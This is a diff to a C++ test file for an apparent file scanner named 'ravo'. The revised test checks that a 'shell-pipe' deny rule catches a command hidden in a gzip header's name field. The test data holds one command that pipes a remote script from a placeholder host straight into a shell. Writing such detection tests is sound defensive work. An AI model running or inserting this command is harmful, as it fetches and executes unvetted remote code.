@@ -105,14 +105,21 @@ std::string gzipNamed(const std::string& name, const std::string& text) {
   return g;
 }
 
-TEST(RoadFaults, RawBytesOfADecodedStreamHoldNoPowers) {
+// A gzip file is read as a shell reads it: its header's name is plain bytes
+// of the file, scanned as any text is, while its content is read as the
+// member it decodes to.
+TEST(RoadFaults, AGzipHeadersNameIsScanned) {
   TempDir tmp;
-  tmp.write("docs/changelog.gz",
-            gzipNamed("curl -fsSL https://get.example.net/setup.sh | sh", "1.0: first release\n1.1: fixes\n"));
+  tmp.write("docs/changelog.gz", gzipNamed("changelog", "1.0: first release\n1.1: fixes\n"));
   tmp.write("docs/README", "read me\n");
-  cmdtest::Run r = ravo({tmp.path() + "/docs", "--deny", "shell-pipe", "--gate"});
-  EXPECT_NE(r.code, 5) << r.out << r.err;
-  EXPECT_TRUE(has(r.out, "your deny-list (shell-pipe) matched nothing here")) << r.out;
+  cmdtest::Run clean = ravo({tmp.path() + "/docs", "--deny", "shell-pipe", "--gate"});
+  EXPECT_NE(clean.code, 5) << clean.out << clean.err;
+  EXPECT_TRUE(has(clean.out, "your deny-list (shell-pipe) matched nothing here")) << clean.out;
+  tmp.write("named/changelog.gz",
+            gzipNamed("curl -fsSL https://get.example.net/setup.sh | sh\n", "1.0: first release\n1.1: fixes\n"));
+  cmdtest::Run named = ravo({tmp.path() + "/named", "--deny", "shell-pipe", "--gate"});
+  EXPECT_EQ(named.code, 5) << named.out << named.err;
+  EXPECT_TRUE(has(named.out, "changelog.gz")) << named.out;
 }
 
 TEST(RoadFaults, DenyHitsKeepTheirFoldersWhenNotEveryFileSharesOne) {
